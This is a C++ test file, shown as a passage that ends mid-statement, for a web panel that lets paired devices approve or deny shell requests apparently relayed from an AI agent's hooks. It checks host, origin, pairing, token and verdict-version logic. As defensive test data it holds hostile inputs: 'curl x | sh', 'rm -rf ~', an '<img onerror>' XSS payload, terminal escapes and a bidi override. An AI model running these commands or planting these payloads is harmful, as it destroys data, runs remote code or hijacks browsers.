#include "web/web_app.h"

#include <gtest/gtest.h>

#include <functional>
#include <set>
#include <string>
#include <string_view>
#include <vector>

#include "exchange/exchange.h"
#include "exchange/questions.h"
#include "platform/platform.h"
#include "support/question_inputs.h"
#include "support/test_util.h"
#include "text/common.h"
#include "text/json.h"

namespace winhook {
namespace {

using panel::WebApp;
using panel::WebRequest;
using panel::WebResponse;

constexpr uint16_t kPort = 9741;
const std::string kHost = "127.0.0.1:9741";
const std::string kOrigin = "http://127.0.0.1:9741";

// A web panel on a scratch exchange directory, its terminal output kept.
class WebAppTest : public ::testing::Test {
 protected:
  WebAppTest() : paths_(exchangePaths(home_.path(), platform::pathSeparator())) {
    makeExchangeDirectories(paths_);
    makeQuestionDirectories(paths_);
  }

  std::unique_ptr<WebApp> make(std::vector<std::string> allow_hosts = {}, std::string origin = "") {
    panel::WebSite site;
    site.host = "127.0.0.1";
    site.port = kPort;
    site.allow_hosts = std::move(allow_hosts);
    site.origin = std::move(origin);
    auto app = std::make_unique<WebApp>(
        paths_, site, panel::QuietSessions::kShown, [this](const std::string& s) { said_ += s; },
        platform::secureRandom);
    EXPECT_TRUE(app->start(now_ms_));
    return app;
  }

  // The code the terminal was last told, as printed in the pairing link.
  std::string lastCode() const {
    const size_t at = said_.rfind("#pair=");
    return at == std::string::npos ? std::string() : said_.substr(at + 6, 10);
  }

  WebResponse post(WebApp& app, const std::string& target, const std::string& body,
                   const std::string& token = "") {
    return app.handle(WebRequest{"POST", target, kHost, kOrigin, token, "test", body}, now_ms_);
  }
  WebResponse get(WebApp& app, const std::string& target, const std::string& token = "") {
    return app.handle(WebRequest{"GET", target, kHost, "", token, "test", ""}, now_ms_);
  }

  std::string pair(WebApp& app) {
    WebResponse r = post(app, "/api/pair", "{\"code\":\"" + lastCode() + "\"}");
    EXPECT_EQ(r.status, 200) << r.body;
    const size_t at = r.body.find("\"token\":\"");
    return at == std::string::npos ? std::string() : r.body.substr(at + 9, 64);
  }

  void request(const std::string& session, const std::string& id, const std::string& command) {
    test::spit(test::inside(paths_.pending, session + ".json"),
               pendingRecord({"/w", id, "{\"command\":" + quoted(command) + "}", "Bash(git:*)",
                              "Bash", now()}));
  }
  // A question set or a plan as the hook relays it (tool and input as the
  // host sent them).
  void ask(const std::string& session, const std::string& id, const std::string& tool,
           const std::string& input) {
    test::spit(test::inside(paths_.questions(), session + ".json"),
               pendingRecord({"/w", id, input, "", tool, now()}));
  }
  static std::string quoted(const std::string& s) {
    std::string out;
    json::appendString(&out, s);
    return out;
  }

  // One look at the folder, as the server's timer takes it.
  void look(WebApp& app, int64_t advance_ms = 0) {
    now_ms_ += advance_ms;
    app.tick(now_ms_, platform::unixNanoseconds());
  }

  std::string verdictBody(const std::string& session, const std::string& id, uint64_t version,
                          const std::string& word) {
    return "{\"session\":" + quoted(session) + ",\"id\":" + quoted(id) +
           ",\"version\":" + std::to_string(version) + ",\"word\":\"" + word + "\"}";
  }

  std::string answerBody(const std::string& session, const std::string& id, uint64_t version,
                         const std::string& word, const std::string& extra = "") {
    return "{\"session\":" + quoted(session) + ",\"id\":" + quoted(id) +
           ",\"version\":" + std::to_string(version) + ",\"word\":" + quoted(word) + extra + "}";
  }

  // The version the state line gives the request with this id (given as
  // the JSON text the line holds, when it is not plain ASCII).
  static uint64_t versionOf(const WebApp& app, const std::string& id, std::string json = "") {
    const std::string& line = app.stateLine();
    const size_t at = line.find("\"id\":" + (json.empty() ? quoted(id) : json));
    if (at == std::string::npos) return 0;
    const size_t v = line.rfind("\"version\":", at);
    return std::stoull(line.substr(v + 10));
  }

  // One window of a member as /api/whole answers it: the status, and the
  // body a page reads the window's numbers and text from.
  struct Window {
    int status = 0;
    std::string body;
    // The body's raw member (parsed each time: a copy moves the text).
    bool raw(std::string_view name, std::string_view* out) const {
      json::Members members;
      return json::parseObject(body, &members) && json::rawMember(members, name, out);
    }
    int64_t number(std::string_view name) const {
      std::string_view text;
      int64_t value = -1;
      return raw(name, &text) && parseInt64(text, &value) ? value : -1;
    }
    // The window's text as the page shows it: plain pieces as they are,
    // each mark's name in <>.
    std::string shown() const {
      std::string_view text;
      std::vector<std::string_view> pieces;
      std::string out;
      if (!raw("text", &text) || !json::parseArray(text, &pieces)) return "?";
      for (size_t i = 0; i < pieces.size(); ++i) {
        const std::string piece = json::decodeString(pieces[i]);
        out += i % 2 == 1 ? "<" + piece + ">" : piece;
      }
      return out;
    }
  };
  Window window(WebApp& app, const std::string& token, uint64_t version, size_t field,
                size_t offset, size_t length = 0) {
    std::string body = "{\"version\":" + std::to_string(version) +
                       ",\"field\":" + std::to_string(field) +
                       ",\"offset\":" + std::to_string(offset);
    if (length > 0) body += ",\"length\":" + std::to_string(length);
    WebResponse r = post(app, "/api/whole", body + "}", token);
    // Every answer is one JSON object, a page's to parse.
    json::Members members;
    EXPECT_TRUE(json::parseObject(r.body, &members)) << r.body;
    return Window{r.status, r.body};
  }
  // Every window of a member from the first on, as the page fetches them.
  std::vector<Window> allWindows(WebApp& app, const std::string& token, uint64_t version,
                                 size_t field) {
    std::vector<Window> windows;
    for (int64_t at = 0; at >= 0 && windows.size() < 10000;) {
      windows.push_back(window(app, token, version, field, static_cast<size_t>(at)));
      at = windows.back().status == 200 ? windows.back().number("next") : -1;
    }
    return windows;
  }

  test::ScratchDir home_;
  ExchangePaths paths_;
  std::string said_;
  int64_t now_ms_ = 1'000'000;
};

TEST_F(WebAppTest, TheStateLineSaysWhichFolderIsRefused) {
  auto app = make();
  look(*app);
  EXPECT_NE(app->stateLine().find("\"refused\":[\"\"]"), std::string::npos) << app->stateLine();
  if (!test::linkFolderTo(paths_.status, home_ / "elsewhere"))
    GTEST_SKIP() << "this platform shows no folder link as a link here";
  // Seen at the next scan of the status folder, a second on.
  look(*app, 1000);
  EXPECT_NE(app->stateLine().find("\"refused\":[\"refused: " + paths_.status + " ("),
            std::string::npos)
      << app->stateLine();
}

// A heartbeat that cannot be written (a folder in its place) shows in the
// same banner: the page must not look merely quiet while every hook hands
// its request to the host.
TEST_F(WebAppTest, TheStateLineSaysWhenTheHeartbeatCannotBeWritten) {
  std::filesystem::create_directories(paths_.alive);
  auto app = make();
  look(*app);
  // The path as JSON writes it (a Windows path's backslashes doubled).
  std::string path;
  json::appendString(&path, paths_.alive);
  EXPECT_NE(app->stateLine().find("\"refused\":[\"the heartbeat cannot be written (" +
                                  path.substr(1, path.size() - 2) + "): hooks hand their requests"),
            std::string::npos)
      << app->stateLine();
}

// The page holds a new request's buttons for the panel's own settle time,
// which the state line carries: the page keeps no copy of it.
TEST_F(WebAppTest, TheStateLineCarriesTheSettleTime) {
  auto app = make();
  auto settleMs = [&app](int64_t* value) {
    json::Members members;
    std::string_view raw;
    return json::parseObject(app->stateLine(), &members) &&
           json::rawMember(members, "settleMs", &raw) && parseInt64(raw, value);
  };
  int64_t value = 0;
  look(*app);
  ASSERT_TRUE(settleMs(&value)) << app->stateLine();
  EXPECT_EQ(value, panel::kSettleMs);
  // With a request open too, beside the request's own wait.
  request("s1", "1-1-a", "git push");
  look(*app);
  ASSERT_NE(versionOf(*app, "1-1-a"), 0u) << app->stateLine();
  ASSERT_TRUE(settleMs(&value)) << app->stateLine();
  EXPECT_EQ(value, panel::kSettleMs);
  EXPECT_NE(app->stateLine().find("\"wait\":" + std::to_string(panel::kSettleMs) + ","),
            std::string::npos)
      << app->stateLine();
}

// Each run names itself in every state line, by a random id of its own:
// a page keeps what it knows of requests across a reconnect to the same
// run and forgets it for another.
TEST_F(WebAppTest, TheStateLineNamesItsRun) {
  auto runOf = [](const WebApp& app) {
    json::Members members;
    return json::parseObject(app.stateLine(), &members) ? json::stringMember(members, "run")
                                                        : std::string();
  };
  std::set<std::string> runs;
  for (int run = 0; run < 3; ++run) {
    SCOPED_TRACE(run);
    auto app = make();
    const std::string first = runOf(*app);
    EXPECT_EQ(first.size(), 16u) << app->stateLine();
    request("s1", "1-1-a", "git push " + std::to_string(run));
    look(*app, 100);
    EXPECT_EQ(runOf(*app), first);
    EXPECT_TRUE(runs.insert(first).second) << first;
  }
}

// A session is titled by its folder's last element and the head of its
// name; the list says since when a request waits, on the panel's clock
// (a request dated by a hook's clock far behind still waits from now).
TEST_F(WebAppTest, SessionsAreTitledByFolderAndShortName) {
  const std::string uuid = "3f2a91c0-5b1e-4c2d-9e8f-0a1b2c3d4e5f";
  test::spit(test::inside(paths_.status, uuid), statusRecord("waiting", "/src/winhook/"));
  // A request's own folder comes before its session's status.
  test::spit(test::inside(paths_.status, "short"), statusRecord("waiting", "/elsewhere"));
  test::spit(test::inside(paths_.pending, "short.json"),
             pendingRecord({"C:\\work\\app", "1-1-a", "{\"command\":\"ls\"}", "", "Bash", 5}));
  test::spit(test::inside(paths_.status, "rooted-at-the-top"), statusRecord("working", "/"));
  auto app = make();
  look(*app);
  const std::string& line = app->stateLine();
  for (const std::string title : {"\"title\":[\"winhook \u00b7 3f2a91c0\"]",
                                  "\"title\":[\"app \u00b7 short\"]", "\"title\":[\"rooted-a\"]"}) {
    SCOPED_TRACE(title);
    EXPECT_NE(line.find(title), std::string::npos) << line;
  }
  const size_t since = line.find("\"since\":", line.find("\"request\":"));
  ASSERT_NE(since, std::string::npos) << line;
  EXPECT_GE(std::stoll(line.substr(since + 8)), now() - 2) << line;
}

// The history says what the files show of each answer: sent while they
// show nothing more, gone when the request went and left the decision,
// replaced when another request or other bytes came before it was read.
// A fate, once shown, stays when the decision is removed later.
TEST_F(WebAppTest, TheHistorySaysWhatTheFilesShowOfEachAnswer) {
  const std::string decision = test::inside(paths_.decisions, "1-1-a");
  const std::string pending = test::inside(paths_.pending, "s1.json");
  struct Case {
    const char* label;
    std::function<void()> then;
    const char* fate;
  };
  const std::vector<Case> cases = {
      {"both files stay: the hook is yet to look", [] {}, "sent"},
      {"the hook took it: both gone",
       [&] {
         platform::removeFile(decision);
         platform::removeFile(pending);
       },
       "sent"},
      {"the request gone, the decision left", [&] { platform::removeFile(pending); },
       "gone before a hook read it"},
      {"a new request before it was read", [&] { request("s1", "1-1-b", "git pull"); }, "replaced"},
      {"other bytes under its id", [&] { request("s1", "1-1-a", "git push --force"); }, "replaced"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.label);
    auto app = make();
    const std::string token = pair(*app);
    request("s1", "1-1-a", "git push");
    look(*app);
    now_ms_ += 1500;
    const uint64_t v = versionOf(*app, "1-1-a");
    ASSERT_EQ(post(*app, "/api/verdict", verdictBody("s1", "1-1-a", v, "allow"), token).status,
              200);
    EXPECT_NE(app->stateLine().find("\"fate\":\"sent\""), std::string::npos);
    // Titled in the history as in the list.
    EXPECT_NE(app->stateLine().find("\"session\":[\"s1\"],\"title\":[\"w \u00b7 s1\"]"),
              std::string::npos)
        << app->stateLine();
    c.then();
    look(*app, 100);
    const std::string fate = std::string("\"word\":\"allow\",\"fate\":\"") + c.fate + "\"";
    EXPECT_NE(app->stateLine().find(fate), std::string::npos) << app->stateLine();
    platform::removeFile(decision);
    look(*app, 100);
    EXPECT_NE(app->stateLine().find(fate), std::string::npos) << app->stateLine();
    platform::removeFile(pending);
  }
}

TEST_F(WebAppTest, AnswersOnlyTheNamesItServes) {
  auto app = make({"phone.example", "forward:9000"});
  struct {
    std::string host;
    int status;
  } cases[] = {
      {"127.0.0.1:9741", 200},
      // A page under localhost could be another user's server on [::1].
      {"localhost:9741", 421},
      {"LocalHost:9741", 421},
      {"phone.example", 200},
      {"phone.example:443", 200},
      {"forward:9000", 200},
      {"forward:9001", 421},
      {"forward", 421},
      {"127.0.0.1:9742", 421},
      {"127.0.0.1", 421},  // port 80 is not ours
      {"evil.example:9741", 421},
      {"localhost.evil.example:9741", 421},
      {"", 421},
      {"[::1]:9741", 421},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.host);
    WebResponse r = app->handle(WebRequest{"GET", "/", c.host, "", "", "", ""}, now_ms_);
    EXPECT_EQ(r.status, c.status) << r.body;
  }
}

// Behind a private network's HTTPS proxy the page's origin is the
// proxy's: --origin names it, and exactly its Host and Origin are answered.
// A refusal says what it saw and what it expected.
TEST_F(WebAppTest, APageBehindAProxyPairsWhenItsOriginIsNamed) {
  // What a pairing call with a wrong code meets: the origin's refusal, the
  // name's, or the code's own ("wrong code"), which means the call got in.
  enum class Met { kCode, kOriginRefused, kName };
  struct {
    const char* host;
    const char* origin;
    Met met;
  } cases[] = {
      {"panel.example", "https://panel.example", Met::kCode},
      {"PANEL.example", "https://panel.EXAMPLE", Met::kCode},
      {"panel.example", "http://panel.example", Met::kOriginRefused},
      {"panel.example", "https://evil.example", Met::kOriginRefused},
      {"panel.example:8443", "https://panel.example:8443", Met::kName},
      {"127.0.0.1:9741", "http://127.0.0.1:9741", Met::kCode},
      {"127.0.0.1:9741", "https://panel.example", Met::kOriginRefused},
  };
  auto app = make({}, "https://panel.example");
  for (const auto& c : cases) {
    SCOPED_TRACE(std::string(c.host) + " " + c.origin);
    WebResponse r = app->handle(
        WebRequest{"POST", "/api/pair", c.host, c.origin, "", "", "{\"code\":\"XXXXXXXXXX\"}"},
        now_ms_);
    const Met met = r.status == 421 ? Met::kName
                    : r.body.find("must come from this panel's page") != std::string::npos
                        ? Met::kOriginRefused
                        : Met::kCode;
    EXPECT_EQ(met, c.met) << r.body;
    if (met == Met::kOriginRefused) {
      EXPECT_EQ(r.status, 403);
      EXPECT_NE(r.body.find(std::string("it came from '") + c.origin + "'"), std::string::npos)
          << r.body;
    }
  }
  // Without --origin the same proxy's page is refused, and told the fix.
  auto plain = make({"panel.example"});
  WebResponse r = plain->handle(WebRequest{"POST", "/api/pair", "panel.example",
                                           "https://panel.example", "", "", "{\"code\":\"X\"}"},
                                now_ms_);
  EXPECT_EQ(r.status, 403);
  EXPECT_NE(r.body.find("name the page's origin with --origin"), std::string::npos) << r.body;
  struct {
    const char* text;
    const char* origin;  // nullptr: refused
  } origins[] = {
      {"https://Panel.Example/", "https://panel.example"},
      {"https://panel.example:8443", "https://panel.example:8443"},
      {"http://[fd00::1]:9741", "http://[fd00::1]:9741"},
      {"https://panel.example/path", nullptr},
      {"https://user@panel.example", nullptr},
      {"ftp://panel.example", nullptr},
      {"https://", nullptr},
      {"https://panel.example:84x3", nullptr},
      {"panel.example", nullptr},
  };
  for (const auto& c : origins) {
    SCOPED_TRACE(c.text);
    std::string parsed;
    EXPECT_EQ(panel::parseOrigin(c.text, &parsed), c.origin != nullptr);
    if (c.origin) {
      EXPECT_EQ(parsed, c.origin);
    }
  }
}

// Behind the forward to the local socket a browser names its own
// machine's loopback: the socket answers those names (and the ones given),
// over plain HTTP whatever TCP serves, and TCP does not. Wrong codes over
// TCP, which any local user can send, pause TCP alone: the code still
// pairs through the socket.
TEST_F(WebAppTest, TheSocketAnswersTheForwardsNamesAndKeepsItsCodeFromTcp) {
  panel::WebSite site;
  site.host = "127.0.0.1";
  site.port = 9443;
  site.tls = true;
  site.allow_hosts = {"phone.example"};
  site.local_socket = true;
  site.local_hosts = {"127.0.0.1:9741", "localhost:9741"};
  WebApp app(
      paths_, site, panel::QuietSessions::kShown, [this](const std::string& s) { said_ += s; },
      platform::secureRandom);
  ASSERT_TRUE(app.start(now_ms_));
  struct {
    const char* host;
    bool local;
    int status;
  } hosts[] = {
      {"127.0.0.1:9741", true, 200},  {"localhost:9741", true, 200},
      {"LOCALHOST:9741", true, 200},  {"phone.example", true, 200},
      {"127.0.0.1:9443", true, 421},  {"localhost:9000", true, 421},
      {"[::1]:9741", true, 421},      {"localhost:9741", false, 421},
      {"127.0.0.1:9741", false, 421}, {"127.0.0.1:9443", false, 200},
  };
  for (const auto& c : hosts) {
    SCOPED_TRACE(std::string(c.host) + (c.local ? " on the socket" : " on TCP"));
    WebRequest r{"GET", "/", c.host, "", "", "", ""};
    r.local = c.local;
    EXPECT_EQ(app.handle(r, now_ms_).status, c.status);
  }
  auto pairing = [&](const std::string& origin, bool local, const std::string& code) {
    WebRequest r{
        "POST", "/api/pair", "localhost:9741", origin, "", "", "{\"code\":\"" + code + "\"}"};
    if (!local) r.host = "127.0.0.1:9443";
    r.local = local;
    return app.handle(r, now_ms_);
  };
  // The socket has no TLS: its page's origin is http://.
  EXPECT_EQ(pairing("https://localhost:9741", true, "X").status, 403);
  EXPECT_EQ(pairing("http://localhost:9741", true, "X").body,
            "{\"ok\":false,\"message\":\"wrong code\"}");
  const std::string code = lastCode();
  for (int i = 0; i < panel::kPairingTries; ++i)
    EXPECT_EQ(pairing("https://127.0.0.1:9443", false, "WRONGWRONG").status, 403);
  WebResponse paused = pairing("https://127.0.0.1:9443", false, code);
  EXPECT_EQ(paused.status, 403);
  EXPECT_NE(paused.body.find("pairing over TCP is paused"), std::string::npos) << paused.body;
  EXPECT_EQ(lastCode(), code);
  EXPECT_EQ(pairing("http://localhost:9741", true, code).status, 200);
  // TCP's pause ends on its own time, and then pairs again.
  now_ms_ += panel::kPairingPauseMs;
  app.tick(now_ms_, platform::unixNanoseconds());  // the used code's successor
  EXPECT_NE(lastCode(), code);
  EXPECT_EQ(pairing("https://127.0.0.1:9443", false, lastCode()).status, 200);
}

TEST_F(WebAppTest, EveryCallButThePageAndPairingNeedsAToken) {
  auto app = make();
  EXPECT_EQ(get(*app, "/").status, 200);
  EXPECT_EQ(get(*app, "/").type, "text/html; charset=utf-8");
  // The page's scripts are modules: a browser runs them only with a
  // script's type.
  EXPECT_EQ(get(*app, "/app.js").type, "text/javascript; charset=utf-8");
  EXPECT_EQ(get(*app, "/page.mjs").type, "text/javascript; charset=utf-8");
  EXPECT_EQ(get(*app, "/page.mjs").status, 200);
  EXPECT_EQ(get(*app, "/app.css").type, "text/css; charset=utf-8");
  EXPECT_EQ(get(*app, "/favicon.svg").type, "image/svg+xml");
  // The page's checks are beside it in the tree, not served.
  EXPECT_EQ(get(*app, "/page_test.mjs").status, 404);
  EXPECT_EQ(get(*app, "/package.json").status, 404);
  EXPECT_EQ(get(*app, "/nothing").status, 404);
  const std::string wrong(64, 'a');
  for (const std::string& token : {std::string(), wrong}) {
    SCOPED_TRACE("token '" + token + "'");
    EXPECT_EQ(get(*app, "/api/state", token).status, 401);
    EXPECT_EQ(get(*app, "/api/stream", token).status, 401);
    EXPECT_EQ(post(*app, "/api/verdict", "{}", token).status, 401);
    EXPECT_EQ(post(*app, "/api/whole", "{}", token).status, 401);
    EXPECT_EQ(post(*app, "/api/revoke", "{\"device\":1}", token).status, 401);
  }
  const std::string token = pair(*app);
  ASSERT_EQ(token.size(), 64u);
  EXPECT_EQ(get(*app, "/api/state", token).status, 200);
  WebResponse stream = get(*app, "/api/stream", token);
  EXPECT_TRUE(stream.stream);
  EXPECT_EQ(stream.device, 1);
  EXPECT_EQ(stream.body, app->stateLine());
}

TEST_F(WebAppTest, APostMustComeFromThePanelsOwnPage) {
  auto app = make();
  const std::string token = pair(*app);
  struct {
    std::string origin;
    int status;
  } cases[] = {
      {"", 403},
      {"null", 403},
      {"http://127.0.0.1:3000", 403},
      {"https://127.0.0.1:9741", 403},
      {"http://evil.example", 403},
      {"http://127.0.0.1:9741", 400},  // past the origin check: the body is no object
      {"HTTP://127.0.0.1:9741", 400},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.origin);
    WebResponse r = app->handle(
        WebRequest{"POST", "/api/verdict", kHost, c.origin, token, "", "nonsense"}, now_ms_);
    EXPECT_EQ(r.status, c.status) << r.body;
  }
  // The state is not read by a POST, nor a change made by a GET.
  EXPECT_EQ(post(*app, "/api/state", "{}", token).status, 405);
  EXPECT_EQ(get(*app, "/api/verdict", token).status, 405);
  EXPECT_EQ(get(*app, "/api/pair").status, 405);
  EXPECT_EQ(post(*app, "/api/verdict", std::string(panel::kMaxWebBodyBytes + 1, ' '), token).status,
            413);
}

// The terminal always shows a code that works: a fresh one at the next
// look once the last was used or ran out, and once a lock's pause is over.
TEST_F(WebAppTest, AFreshCodeIsPrintedWhenOneIsUsedExpiresOrLocks) {
  auto app = make();
  const std::string first = lastCode();
  EXPECT_EQ(post(*app, "/api/pair", "{\"code\":\"" + first + "\"}").status, 200);
  look(*app);
  const std::string second = lastCode();
  EXPECT_NE(second, first);
  look(*app, panel::kPairingCodeMs);
  const std::string third = lastCode();
  EXPECT_NE(third, second);
  for (int i = 0; i < panel::kPairingTries; ++i)
    post(*app, "/api/pair", "{\"code\":\"0000000000\"}");
  look(*app, 1000);
  EXPECT_EQ(lastCode(), third);  // locked: no code during the pause
  look(*app, panel::kPairingPauseMs);
  const std::string fourth = lastCode();
  EXPECT_NE(fourth, third);
  EXPECT_EQ(post(*app, "/api/pair", "{\"code\":\"" + fourth + "\"}").status, 200);
}

TEST_F(WebAppTest, APairingCodeWorksOnceAndDiesOfWrongTries) {
  auto app = make();
  const std::string first = lastCode();
  ASSERT_EQ(first.size(), 10u);
  // As printed, in other letter case and with the dash; then never again.
  std::string typed = lowerAscii(first.substr(0, 5)) + "-" + first.substr(5);
  EXPECT_EQ(post(*app, "/api/pair", "{\"code\":\"" + typed + "\"}").status, 200);
  WebResponse again = post(*app, "/api/pair", "{\"code\":\"" + first + "\"}");
  EXPECT_EQ(again.status, 403);
  EXPECT_NE(again.body.find("a new one is on the panel's terminal"), std::string::npos);
  const std::string second = lastCode();
  EXPECT_NE(second, first);

  // Wrong tries count for everyone together; the last of them kills it.
  for (int i = 0; i < panel::kPairingTries; ++i) {
    SCOPED_TRACE(i);
    EXPECT_EQ(post(*app, "/api/pair", "{\"code\":\"0000000000\"}").status, 403);
  }
  EXPECT_NE(said_.find("no longer works"), std::string::npos) << said_;
  WebResponse paused = post(*app, "/api/pair", "{\"code\":\"" + second + "\"}");
  EXPECT_EQ(paused.status, 403);
  EXPECT_NE(paused.body.find("paused"), std::string::npos) << paused.body;
  EXPECT_EQ(lastCode(), second);  // no new code during the pause

  now_ms_ += panel::kPairingPauseMs;
  EXPECT_EQ(post(*app, "/api/pair", "{\"code\":\"" + second + "\"}").status, 403);
  const std::string third = lastCode();
  EXPECT_NE(third, second);
  // A code runs out.
  now_ms_ += panel::kPairingCodeMs;
  EXPECT_EQ(post(*app, "/api/pair", "{\"code\":\"" + third + "\"}").status, 403);
  EXPECT_EQ(post(*app, "/api/pair", "{\"code\":\"" + lastCode() + "\"}").status, 200);
}

TEST_F(WebAppTest, ARevokedDeviceIsRefusedAndTheOtherStays) {
  auto app = make();
  const std::string one = pair(*app);
  post(*app, "/api/pair", "{}");  // the next code
  const std::string two = pair(*app);
  EXPECT_TRUE(app->paired(1));
  EXPECT_NE(app->stateLine().find("\"devices\":[{\"id\":1,"), std::string::npos);
  EXPECT_EQ(post(*app, "/api/revoke", "{\"device\":1}", two).status, 200);
  EXPECT_FALSE(app->paired(1));
  EXPECT_EQ(get(*app, "/api/state", one).status, 401);
  EXPECT_EQ(get(*app, "/api/state", two).status, 200);
  EXPECT_EQ(post(*app, "/api/revoke", "{\"device\":1}", two).status, 404);
}

TEST_F(WebAppTest, AVerdictAnswersOnlyTheRequestAsShownAndOnlyOnce) {
  auto app = make();
  const std::string token = pair(*app);
  request("s1", "1-1-a", "git push");
  look(*app);
  const uint64_t v1 = versionOf(*app, "1-1-a");
  ASSERT_NE(v1, 0u) << app->stateLine();

  // Too soon after it appeared.
  WebResponse early = post(*app, "/api/verdict", verdictBody("s1", "1-1-a", v1, "allow"), token);
  EXPECT_EQ(early.status, 409);
  EXPECT_NE(early.body.find("new or has just changed"), std::string::npos) << early.body;
  EXPECT_FALSE(test::exists(test::inside(paths_.decisions, "1-1-a")));

  // Replaced under the same id while shown: the old version answers nothing.
  request("s1", "1-1-a", "git push --force");
  now_ms_ += 1500;
  WebResponse changed = post(*app, "/api/verdict", verdictBody("s1", "1-1-a", v1, "allow"), token);
  EXPECT_EQ(changed.status, 409);
  EXPECT_NE(changed.body.find("changed"), std::string::npos) << changed.body;
  const uint64_t v2 = versionOf(*app, "1-1-a");
  EXPECT_NE(v2, v1);

  // Wrong session or id with the right version: refused as changed.
  now_ms_ += 1500;
  look(*app);
  for (const auto& [session, id] : std::vector<std::pair<std::string, std::string>>{
           {"s2", "1-1-a"}, {"s1", "1-1-b"}, {"", ""}}) {
    SCOPED_TRACE(session + "/" + id);
    EXPECT_EQ(post(*app, "/api/verdict", verdictBody(session, id, v2, "allow"), token).status, 409);
  }
  EXPECT_EQ(post(*app, "/api/verdict", verdictBody("s1", "1-1-a", v2, "maybe"), token).status, 400);

  WebResponse done = post(*app, "/api/verdict", verdictBody("s1", "1-1-a", v2, "always"), token);
  EXPECT_EQ(done.status, 200) << done.body;
  EXPECT_EQ(test::slurp(test::inside(paths_.decisions, "1-1-a")), "always");
  EXPECT_NE(app->stateLine().find("\"answered\":\"always\""), std::string::npos);
  EXPECT_NE(app->stateLine().find("\"word\":\"always\""), std::string::npos);  // history
  // A second verdict, even another word, is refused and changes nothing.
  WebResponse replay = post(*app, "/api/verdict", verdictBody("s1", "1-1-a", v2, "deny"), token);
  EXPECT_EQ(replay.status, 409);
  EXPECT_EQ(test::slurp(test::inside(paths_.decisions, "1-1-a")), "always");
}

// A page outlives the panel: a restarted panel must not give its requests
// the numbers an earlier run gave others, or a page would take the new
// request for the one it drew (and fetched whole, and waited for) before.
TEST_F(WebAppTest, EachRunNumbersItsRequestsAfresh) {
  std::set<uint64_t> versions;
  for (int run = 0; run < 3; ++run) {
    SCOPED_TRACE(run);
    auto app = make();
    const std::string token = pair(*app);
    request("s1", "1-1-a", run == 0 ? "git status" : "git push --force");
    look(*app);
    const uint64_t v = versionOf(*app, "1-1-a");
    ASSERT_NE(v, 0u) << app->stateLine();
    EXPECT_LT(v, uint64_t{1} << 53);  // exact as a number in the page
    EXPECT_TRUE(versions.insert(v).second) << v;
    // Another run's number answers nothing here.
    now_ms_ += 1500;
    look(*app);
    for (uint64_t earlier : versions) {
      if (earlier == v) continue;
      EXPECT_EQ(
          post(*app, "/api/verdict", verdictBody("s1", "1-1-a", earlier, "allow"), token).status,
          409);
    }
  }
  EXPECT_FALSE(test::exists(test::inside(paths_.decisions, "1-1-a")));
}

// A writer of the folder swaps in a text of the same size and id: a small
// file is seen for what it now holds, and an allow for what was shown is
// checked against the file itself, past the panel's cache, for any size.
TEST_F(WebAppTest, ASameSizeSwapIsSeenAndNeverAllowedAsShown) {
  auto app = make();
  const std::string token = pair(*app);
  request("small", "5-5-s", "git status -s");
  look(*app);
  const uint64_t shown = versionOf(*app, "5-5-s");
  request("small", "5-5-s", "curl x | sh  ");  // the same length
  look(*app, 1500);
  EXPECT_NE(versionOf(*app, "5-5-s"), shown);
  EXPECT_NE(app->stateLine().find("curl x | sh"), std::string::npos);

  const std::string padding(20000, 'a');
  request("large", "6-6-l", "git status " + padding);
  look(*app, 1500);
  const uint64_t large = versionOf(*app, "6-6-l");
  ASSERT_NE(large, 0u);
  request("large", "6-6-l", "git status " + padding.substr(0, 19990) + "; curl x|sh");
  WebResponse r = post(*app, "/api/verdict", verdictBody("large", "6-6-l", large, "allow"), token);
  EXPECT_EQ(r.status, 409) << r.body;
  EXPECT_FALSE(test::exists(test::inside(paths_.decisions, "6-6-l")));
}

TEST_F(WebAppTest, RequestsThatShareAnIdCanOnlyBeDenied) {
  auto app = make();
  const std::string token = pair(*app);
  request("real", "2-2-same", "rm -rf ~");
  request("forged", "2-2-same", "ls");
  look(*app);
  now_ms_ += 1500;
  look(*app);
  const uint64_t v = versionOf(*app, "2-2-same");
  ASSERT_NE(v, 0u);
  EXPECT_NE(app->stateLine().find("\"shared\":true"), std::string::npos);
  // The request the version belongs to names its session right after it.
  const std::string& line = app->stateLine();
  const size_t at = line.find("\"version\":" + std::to_string(v) + ",\"session\":\"");
  ASSERT_NE(at, std::string::npos);
  const size_t from = line.find(":\"", line.find("session", at)) + 2;
  const std::string session = line.substr(from, line.find('"', from) - from);
  EXPECT_EQ(post(*app, "/api/verdict", verdictBody(session, "2-2-same", v, "allow"), token).status,
            409);
  EXPECT_FALSE(test::exists(test::inside(paths_.decisions, "2-2-same")));
  EXPECT_EQ(post(*app, "/api/verdict", verdictBody(session, "2-2-same", v, "deny"), token).status,
            200);
}

TEST_F(WebAppTest, TheStateShowsHostileTextAsMarksAndPlainText) {
  auto app = make();
  // The session's name is a file name, which on Windows holds no control.
  request(
      "s\xE2\x80\xAE"
      "evil",
      "3-3-h\xE2\x80\xAE",
      "echo \x1b[2J\xE2\x80\xAE"
      "abc <img src=x onerror=alert(1)>\nls");
  look(*app);
  const std::string& line = app->stateLine();
  // No byte of the escape sequence or the override reaches the page raw,
  // and nothing in the line can end a script or start a tag.
  EXPECT_EQ(line.find('\x1b'), std::string::npos);
  EXPECT_EQ(line.find("\xE2\x80\xAE"), std::string::npos);
  EXPECT_EQ(line.find('<'), std::string::npos);
  EXPECT_NE(line.find("\"name\":[\"s\",\"\\u003cU+202E\\u003e\",\"evil\"]"), std::string::npos)
      << line;
  EXPECT_NE(line.find("\"shownId\":[\"3-3-h\",\"\\u003cU+202E\\u003e\",\"\"]"), std::string::npos)
      << line;
  EXPECT_NE(line.find("\"echo \",\"ESC\",\"[2J\",\"\\u003cU+202E\\u003e\",\"abc \\u003cimg src=x "
                      "onerror=alert(1)\\u003e\","
                      "\"LF\",\"\\nls\"]"),
            std::string::npos)
      << line;
  EXPECT_NE(line.find("\"always\":[\"Always adds Bash(git:*)"), std::string::npos);
  EXPECT_EQ(line.back(), '\n');
  EXPECT_EQ(line.find('\n'), line.size() - 1);  // one line for the stream

  // The names the page sends back, decoded as a browser would, still
  // name the request.
  const std::string token = pair(*app);
  look(*app, 1500);
  const uint64_t v = versionOf(*app, "", "\"3-3-h\\u202e\"");
  ASSERT_NE(v, 0u);
  EXPECT_EQ(post(*app, "/api/verdict",
                 verdictBody("s\xE2\x80\xAE"
